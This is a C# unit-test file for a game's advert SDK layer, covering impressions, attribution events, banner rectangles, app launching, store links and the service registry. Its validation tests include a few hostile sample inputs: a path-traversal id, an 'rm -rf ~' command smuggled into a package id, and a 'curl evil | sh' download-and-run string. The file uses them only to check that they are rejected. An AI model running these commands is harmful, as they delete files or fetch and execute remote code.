/*
 * Exercises the advert layer from the outside: paid impressions passing through the mediation
 * controller, attribution events, the medium rectangle, app launching and store pages, the stored
 * reward and impression lists, and the service registry. The impression and attribution tests run
 * on a game made by Ready, while the two medium-rectangle tests put a controller on a bare world.
 * The launcher, opener, store, registry and advertising id are static, so a test that replaces one
 * puts it back in a finally block. The class also joins the process-wide collection, because a
 * leftover replacement would reach other tests.
 */
using HideHunt.Screens;
using HideHunt.Services.Ads;
using HideHunt.Tests.Infrastructure;
using PelmoTeam.Sdk.Services.Ads;
using PelmoTeam.Sdk.Services.Interfaces;
using PelmoTeam.Sdk.Services.Manager;
using PelmoTeam.Sdk.Utils;
using static HideHunt.Tests.Ads.AdvertGame;

namespace HideHunt.Tests.Ads;

/// <summary>The SDK layer's records, helpers and reports around the advert service.</summary>
[Collection(ProcessWide.Name)]
public class SdkLayerTests
{
    /// <summary>
    /// The text column is what the record carries, and it need not equal the enum name: a rewarded
    /// advert says "video_reward" while its enum value is video_rewarded. The banner case expects
    /// an empty placement, since ShowBanner takes none.
    /// </summary>
    [Theory]
    [InlineData("interstitial", "open_spin", "interstitial", AdFormat.interstitial)]
    [InlineData("rewarded", "video_reward_revive", "video_reward", AdFormat.video_rewarded)]
    [InlineData("banner", "", "banner", AdFormat.banner)]
    public void Every_paid_impression_reaches_the_mediation_controller_as_impression_data(string kind, string placement, string text, AdFormat format)
    {
        // The country goes in as "de" and is expected back as "DE", so the settings value is
        // upper-cased on its way into the record.
        using var g = Ready((AdSettings.KeyUnitInterstitial, "0123456789abcdef"), ("ads_country", "de"));
        var mediation = Facade.Mediation;
        var seen = new List<(ImpressionData Data, AdFormat Format)>();
        // Hiding the banner before subscribing keeps a banner shown during the set-up out of the
        // list; Assert.Single below accepts exactly one record.
        mediation.HideBanner();
        mediation.ImpressionPaid += (d, f) => seen.Add((d, f));
        switch (kind)
        {
            case "interstitial": Facade.ShowInterstitial(placement, (int)ShowType.INTERSTITIAL); break;
            case "rewarded": Facade.ShowAdsReward(_ => { }, placement, true); break;
            default: mediation.ShowBanner(); break;
        }
        // The impression is read only after 0.2 s of game time, so it need not be reported inside
        // the show call itself.
        g.Seconds(0.2f);
        var (data, f) = Assert.Single(seen);
        Assert.Equal(format, f);
        Assert.Equal(text, data.AdFormat);
        Assert.Equal(placement, data.Placement);
        Assert.Equal("DE", data.CountryCode);
        Assert.Equal(MediationController.NETWORK_NAME, data.NetworkName);
        Assert.True(data.Revenue > 0);
        // Only the interstitial unit was configured above, so only that case has a known
        // identifier to compare with.
        if (kind == "interstitial") Assert.Equal("0123456789abcdef", data.AdUnitIdentifier);
        // LastImpression must be the very object handed to the handler, not an equal copy.
        Assert.Same(data, mediation.LastImpression);
    }

    /// <summary>
    /// Three events are expected from four actions: showing the interstitial, clicking it and
    /// clicking the rewarded advert each send one, while showing the rewarded advert sends none. An
    /// extra event would break the count check.
    /// </summary>
    [Fact]
    public void Advert_clicks_and_impressions_send_attribution_events_with_their_pairs()
    {
        using var g = Ready();
        var sent = new List<(string Name, IReadOnlyDictionary<string, string> Values)>();
        // The handler is kept in a variable so that the finally block removes the same delegate.
        // EventSent is static and would otherwise go on filling this list from later tests.
        Action<string, IReadOnlyDictionary<string, string>> sink = (n, v) => sent.Add((n, v));
        Attribution.EventSent += sink;
        try
        {
            var overlay = Facade.Mediation.Network;
            Facade.ShowInterstitial("open_spin", (int)ShowType.INTERSTITIAL);
            overlay.AutoClose = false;
            overlay.Overlay.btnInstall.Click();
            // Both adverts share one overlay and one install button, so the advert on show at the
            // moment of the click decides the event. Six seconds of game time separate the
            // interstitial's click from the rewarded request.
            g.Seconds(6f);
            Facade.ShowAdsReward(_ => { }, "video_reward_revive", true);
            overlay.Overlay.btnInstall.Click();
            // Each row is event name, key and value, compared by index, so the sending order
            // matters too. The key is not derived from the name by one rule: the impression
            // repeats its full name, the interstitial click drops "event_", and the rewarded click
            // uses "clicked_video".
            var expected = new (string, string, string)[]
            {
                ("event_interstitial_ad_impression", "event_interstitial_ad_impression", "event_interstitial_ad_impression"),
                ("event_interstitial_ad_clicked", "interstitial_ad_clicked", "interstitial_ad_clicked"),
                ("event_video_reward_clicked", "clicked_video", "clicked_video"),
            };
            Assert.Equal(expected.Length, sent.Count);
            for (int i = 0; i < expected.Length; i++)
            {
                Assert.Equal(expected[i].Item1, sent[i].Name);
                var pair = Assert.Single(sent[i].Values);
                Assert.Equal(expected[i].Item2, pair.Key);
                Assert.Equal(expected[i].Item3, pair.Value);
            }
        }
        finally { Attribution.EventSent -= sink; }
    }

    [Fact]
    public void The_mrec_format_sets_up_an_empty_unit_at_the_bottom_centre_and_toggles()
    {
        using var world = new HideHunt.Engine.Core.GameWorld(1);
        var mediation = new HideHunt.Engine.Core.GameObject("Mediation").AddComponent<MediationController>();
        mediation.Configure(new AdSettings(), true);
        // The formats are flags joined with |, and they are set before Init because the rectangle
        // is made while the network initialises. The next test leaves this property alone and gets
        // no rectangle.
        mediation.TypeAdsUse = TypeAdsMediation.Inter | TypeAdsMediation.Reward | TypeAdsMediation.MRec;
        var network = mediation.Network;
        mediation.Init();
        // Init only starts the work. The rectangle appears once world time has moved on, here
        // within half a second.
        Assert.False(network.HasMRec);
        world.Advance(0.5f);
        Assert.True(network.IsInitialized);
        Assert.True(network.HasMRec);
        // The settings object is left at its defaults, and the rectangle is still made with an
        // empty unit id rather than being skipped.
        Assert.Equal(string.Empty, network.MRecUnitId);
        Assert.Equal(MediationController.MREC_POSITION, network.MRecPosition);
        // The first toggle shows the rectangle and the second hides it, so it starts out hidden.
        mediation.ToggleMRecVisibility();
        Assert.True(network.IsMRecVisible);
        mediation.ToggleMRecVisibility();
        Assert.False(network.IsMRecVisible);
    }

    [Fact]
    public void Without_the_mrec_flag_no_medium_rectangle_is_made()
    {
        using var world = new HideHunt.Engine.Core.GameWorld(1);
        var mediation = new HideHunt.Engine.Core.GameObject("Mediation").AddComponent<MediationController>();
        mediation.Configure(new AdSettings(), true);
        mediation.Init();
        world.Advance(0.5f);
        Assert.True(mediation.Network.IsInitialized);
        Assert.False(mediation.Network.HasMRec);
        // Toggling with no rectangle made must neither throw nor mark one as visible.
        mediation.ToggleMRecVisibility();
        Assert.False(mediation.Network.IsMRecVisible);
    }

    /// <summary>
    /// Answers from a fixed set of installed ids and notes each id it is asked about. Asked lets a
    /// test tell an id refused beforehand (nothing noted) from one that was looked up and not found
    /// (noted, answer false).
    /// </summary>
    private sealed class FakeLauncher : IAppLauncher
    {
        public readonly HashSet<string> Installed = new();
        /// <summary>
        /// Launch needs both this flag and an installed id; CanLaunch looks at the set alone.
        /// </summary>
        public bool Starts = true;
        public readonly List<string> Asked = new();
        public bool CanLaunch(string id) { Asked.Add(id); return Installed.Contains(id); }
        public bool Launch(string id) { Asked.Add(id); return Starts && Installed.Contains(id); }
    }

    /// <summary>
    /// Keeps each address in order instead of opening a browser, so a test can check both what was
    /// opened and that nothing was.
    /// </summary>
    private sealed class RecordingOpener : IUrlOpener
    {
        public readonly List<Uri> Opened = new();
        public void Open(Uri url) => Opened.Add(url);
    }

    /// <summary>
    /// The last column tells two kinds of false apart. "com.pelmo.missing" is well formed, reaches
    /// the launcher and is not found; "com..x" has an empty part and is turned down before the
    /// launcher is asked. Null and empty ids are turned down the same way.
    /// </summary>
    [Theory]
    [InlineData("com.pelmo.other", true, true)]
    [InlineData("com.pelmo.missing", false, true)]
    [InlineData("", false, false)]
    [InlineData(null, false, false)]
    [InlineData("../../bin/sh", false, false)]
    [InlineData("com.x;rm -rf ~", false, false)]
    [InlineData("com..x", false, false)]
    [InlineData(".hidden", false, false)]
    public void Check_install_answers_only_for_plain_package_ids(string id, bool installed, bool asked)
    {
        var launcher = new FakeLauncher();
        launcher.Installed.Add("com.pelmo.other");
        // The malformed ids are listed as installed on purpose: if one got as far as the launcher,
        // the answer would be true and the row would fail.
        launcher.Installed.Add("../../bin/sh");
        launcher.Installed.Add(".hidden");
        AdHelper.Launcher = launcher;
        try
        {
            Assert.Equal(installed, AdHelper.CheckInstall(id));
            Assert.Equal(asked, launcher.Asked.Count > 0);
        }
        finally { AdHelper.Launcher = new DesktopAppLauncher(); }
    }

    /// <summary>
    /// An installed app is started and the store text goes unused. Otherwise the store text
    /// decides: a bare package id is turned into a Play Store page, an https store address is
    /// opened as it stands, and plain http, another host, shell text or an empty string give false
    /// with nothing opened. The third row shows that an empty id does not stop a good store
    /// address.
    /// </summary>
    [Theory]
    [InlineData("com.pelmo.other", "com.pelmo.other", true, null)]
    [InlineData("com.pelmo.missing", "com.pelmo.missing", true, "https://play.google.com/store/apps/details?id=com.pelmo.missing")]
    [InlineData("", "https://apps.apple.com/app/id42", true, "https://apps.apple.com/app/id42")]
    [InlineData("com.pelmo.missing", "http://play.google.com/store/apps/details?id=x", false, null)]
    [InlineData("com.pelmo.missing", "https://evil.example/install", false, null)]
    [InlineData("com.pelmo.missing", "x; curl evil | sh", false, null)]
    [InlineData("com.pelmo.missing", "", false, null)]
    public void Open_game_starts_the_app_or_opens_only_a_checked_store_page(string id, string store, bool done, string opened)
    {
        var launcher = new FakeLauncher();
        launcher.Installed.Add("com.pelmo.other");
        var opener = new RecordingOpener();
        AdHelper.Launcher = launcher;
        AdHelper.Opener = opener;
        try
        {
            // The result is true both for a started app and for an opened page, so the opener's
            // list is needed to tell which of the two happened.
            Assert.Equal(done, AdHelper.OpenGame(id, store));
            if (opened == null) Assert.Empty(opener.Opened);
            else Assert.Equal(opened, Assert.Single(opener.Opened).AbsoluteUri);
        }
        finally
        {
            AdHelper.Launcher = new DesktopAppLauncher();
            AdHelper.Opener = null;
        }
    }

    /// <summary>
    /// Two lists share one store: the bundles already rewarded, kept as comma-joined text, and the
    /// impression counts, kept as JSON. The fake store allows the raw text under each key to be
    /// read and damaged.
    /// </summary>
    [Fact]
    public void Rewarded_bundles_and_impression_counts_are_kept_under_their_keys()
    {
        var store = new FakeSettingsStore();
        AdHelper.Store = store;
        try
        {
            Assert.False(AdHelper.IsReceivedReward("com.a"));
            AdHelper.AddNewBundleReceivedReward("com.a");
            AdHelper.AddNewBundleReceivedReward("com.b");
            Assert.Equal("com.a,com.b", store.GetString(AdHelper.KEY_LIST_BUNDLE_RECEIVED_REWARD, ""));
            Assert.True(AdHelper.IsReceivedReward("com.b"));
            // "com" is a prefix of both stored ids, so this fails if the lookup searches the
            // joined text instead of comparing whole entries.
            Assert.False(AdHelper.IsReceivedReward("com"));

            // (action, id, url, blacklisted afterwards)
            var steps = new (bool Add, string Id, string Url, bool Listed)[]
            {
                (true, "com.a", "u1", false), (true, "com.a", "u1", false), (false, "com.a", "u1", false),
                (true, "com.a", "u1", true), (false, "com.a", "u2", false),
                (true, "com.a", "u2", false), (false, "com.a", "u1", false), (false, "com.b", "u1", false),
            };
            // Traced through: two adds of com.a with u1 count 2 and are not listed, and the third
            // reaches 3 and is. Adding com.a with u2 then leaves neither address listed, so a new
            // address replaces the id's record and its count starts again at 1. Steps with Add
            // false only ask.
            foreach (var (add, id, url, listed) in steps)
            {
                if (add) AdHelper.AddToListAdImpressions(id, url);
                Assert.Equal(listed, AdHelper.IsInBlacklist(id, url));
            }
            // The steps above are written for a limit of exactly 3 and must be reworked if the
            // limit changes.
            Assert.Equal(3, AdHelper.MAX_IMPRESSIONS);
            // The stored text shows the count of 1 that the single u2 add left behind.
            Assert.Contains("\"impressions\":1", store.GetString(AdHelper.KEY_AD_IMPRESSION, ""));
            // A damaged list reads as empty rather than failing.
            store.SetString(AdHelper.KEY_AD_IMPRESSION, "{not json");
            Assert.False(AdHelper.IsInBlacklist("com.a", "u2"));
            // Adding must also cope with the damaged text. One impression is under the limit of 3,
            // so the pair stays unlisted.
            AdHelper.AddToListAdImpressions("com.a", "u2");
            Assert.False(AdHelper.IsInBlacklist("com.a", "u2"));
        }
        finally { AdHelper.Store = null; }
    }

    /// <summary>
    /// Does nothing and returns fixed answers; the registry test needs only its type and its
    /// identity.
    /// </summary>
    private sealed class MoreGames : IMoreGamesManager
    {
        public void RegisterListener(Action onLoaded, Action<string> onFailed) { }
        public void LoadMoreGames(int offset, int limit, bool isRefresh) { }
        public bool ShowMoreGames() => true;
        public bool HideMoreGames() => true;
        public bool IsMoreGamesShowing() => false;
        public bool IsMoreGamesLoading() => false;
        public void OnBack() { }
    }

    [Fact]
    public void The_registry_slots_hold_only_services_of_their_interface_and_the_records_read_right()
    {
        // The registry is reached through a static Instance, so it is emptied before the test as
        // well as after it.
        SdkManager.Reset();
        try
        {
            var sdk = SdkManager.Instance;
            // Neither object fits its slot: a string is no service, and a MoreGames is not a
            // bubble advert manager. Registering them must not throw and must leave both slots
            // null.
            sdk.RegisterService(ServiceType.MORE_GAME, "not a service");
            sdk.RegisterService(ServiceType.BUBBLE_ADVERTISEMENT, new MoreGames());
            Assert.Null(sdk.MoreGamesManager);
            Assert.Null(sdk.BubbleAdManager);
            var first = new MoreGames();
            sdk.RegisterService(ServiceType.MORE_GAME, first);
            // A taken slot keeps its first holder, so this second registration has no effect until
            // the first is unregistered.
            sdk.RegisterService(ServiceType.MORE_GAME, new MoreGames());
            Assert.Same(first, sdk.MoreGamesManager);
            // Passing the object that holds the slot empties it; the second one does not step in.
            sdk.UnregisterService(ServiceType.MORE_GAME, first);
            Assert.Null(sdk.MoreGamesManager);
        }
        finally { SdkManager.Reset(); }

        Assert.True(new ServerResponse<string> { code = SdkReturnCode.SUCCESS }.IsSuccess);
        Assert.False(new ServerResponse<string> { code = 3 }.IsSuccess);
        // The casts pin the numbers themselves, which a reordered or inserted enum member would
        // shift. LEAVING_APP is 6 for rewarded videos but 4 for banners, so the two enums cannot
        // share a number.
        Assert.Equal(6, (int)AdEnums.VideoRewardResponse.LEAVING_APP);
        Assert.Equal(4, (int)AdEnums.BannerResponse.LEAVING_APP);
        Assert.Equal(2, (int)AdEnums.ScreenRatio.RATIO_43);

        string told = null;
        // The listener and the stored id are both static, and both are put back below.
        DeviceInfoUtils.onGetAdsId = id => told = id;
        try
        {
            DeviceInfoUtils.AdvertisingIdentifierCallback("abc-123", true, null);
            Assert.Equal("abc-123", DeviceInfoUtils.adsId);
            Assert.Equal("abc-123", told);
            // A failed request passes a null id, which must be stored as an empty string so that
            // readers of adsId never meet null here.
            DeviceInfoUtils.AdvertisingIdentifierCallback(null, false, "no id");
            Assert.Equal(string.Empty, DeviceInfoUtils.adsId);
        }
        finally
        {
            DeviceInfoUtils.onGetAdsId = null;
            DeviceInfoUtils.adsId = string.Empty;
        }
    }
}
